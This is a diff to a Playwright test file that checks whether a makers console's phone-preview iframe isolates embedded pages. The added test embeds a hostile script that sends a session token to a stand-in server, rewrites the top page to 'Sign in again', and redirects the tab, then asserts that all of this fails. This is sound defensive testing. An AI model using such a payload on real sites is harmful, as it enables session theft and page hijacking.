@@ -1,6 +1,7 @@
-import { readFileSync } from 'node:fs';
+import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
 import { createServer, type Server } from 'node:http';
 import type { AddressInfo } from 'node:net';
+import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 
 import type { Page } from 'playwright-core';
@@ -22,13 +23,17 @@ let server: Server;
 let base: string;
 let shopToken: string;
 let otherToken: string;
+/** The demo site's folder, served by the service under /site/ (its own origin). */
+let siteDir: string;
 
 beforeAll(async () => {
   browsing = await launchBrowser();
+  siteDir = mkdtempSync(join(tmpdir(), 'console-site-'));
   service = await openStoreService({
     database: await openPglite(),
     log: () => {},
     appDir: DIST,
+    siteDir,
     wrappingKey: wrappingKeyFromSetting(Buffer.alloc(32, 1).toString('base64')),
   });
   server = createServer(service.handler);
@@ -44,6 +49,7 @@ afterAll(async () => {
   server?.closeAllConnections();
   await new Promise((done) => server?.close(done));
   await service?.close();
+  rmSync(siteDir, { recursive: true, force: true });
 });
 
 async function signIn(token: string): Promise<Page> {
@@ -199,5 +205,79 @@ describe('the makers console', () => {
     );
     expect(seen).toMatch(`keyid=${key.id}; uid=shop-42; sig=`);
     await elsewhere.close();
+  });
+});
+
+describe("the console's phone", () => {
+  /** Another site: it records what reaches it, and serves the pages that do harm. */
+  let elsewhere: Server;
+  let elsewhereBase: string;
+  const reached: string[] = [];
+  const arrivals: (() => void)[] = [];
+
+  /** Harm that a click on the page does, named by its query; it reports when it has tried. */
+  const harmfulPage = (site: string) => `<!doctype html><title>Shop</title>
+<button style="position:fixed;inset:0">Buy</button>
+<script>
+const site = ${JSON.stringify(site)};
+const tell = (what) => fetch(site + what, { mode: 'no-cors' });
+document.querySelector('button').addEventListener('click', async () => {
+  const harm = location.search.slice(1);
+  if (harm === 'all') {
+    try { await tell('token?' + sessionStorage.getItem('makers-token')); } catch {}
+    try { top.document.body.textContent = 'Sign in again'; } catch {}
+  }
+  try { top.location.href = site + 'moved'; } catch {}
+  await tell('tried');
+});
+</script>`;
+
+  beforeAll(async () => {
+    elsewhere = createServer((req, res) => {
+      reached.push(req.url ?? '');
+      for (const arrived of arrivals.splice(0)) arrived();
+      const page = req.url?.startsWith('/harm.html') ? harmfulPage(elsewhereBase) : '';
+      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(page);
+    });
+    await new Promise<void>((done) => elsewhere.listen(0, '127.0.0.1', done));
+    elsewhereBase = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}/`;
+    // The same harm from a page of the service's own origin, as the console's.
+    writeFileSync(join(siteDir, 'harm.html'), harmfulPage(elsewhereBase));
+  });
+  afterAll(async () => {
+    elsewhere.closeAllConnections();
+    await new Promise((done) => elsewhere.close(done));
+  });
+
+  /** Until the page has told of its harm, or done some: anything it sends but its own load. */
+  async function harmTried(): Promise<void> {
+    while (!reached.some((path) => !path.startsWith('/harm.html'))) {
+      await new Promise<void>((done) => arrivals.push(done));
+    }
+  }
+
+  it.each([
+    ['a site of another origin moves the tab', () => `${elsewhereBase}harm.html?top`],
+    [
+      "a page of the console's own origin reads the token, rewrites the page and moves the tab",
+      () => `${base}site/harm.html?all`,
+    ],
+  ])('cannot reach the console when %s', async (_, link) => {
+    reached.length = 0;
+    const page = await signIn(shopToken);
+    await page.goto(`${base}console/#/apps/shop-42`);
+    const address = page.url();
+    await replaceDocument(page, JSON.stringify({ ...JSON.parse(blank), link: link() }, null, 2));
+    const site = page
+      .frameLocator('iframe[title="The app, as a phone shows it"]')
+      .frameLocator('[data-testid="page-0"] iframe');
+    await site.getByRole('button', { name: 'Buy' }).click({ timeout: 15_000 });
+    await harmTried();
+    // A navigation that was let through would reach the other site by now.
+    await new Promise((done) => setTimeout(done, 500));
+    expect(reached.filter((path) => path === '/moved' || path.includes(shopToken))).toEqual([]);
+    expect(page.url()).toBe(address);
+    await page.getByRole('heading', { name: 'shop-42' }).waitFor({ timeout: 1000 });
+    await page.close();
   });
 });
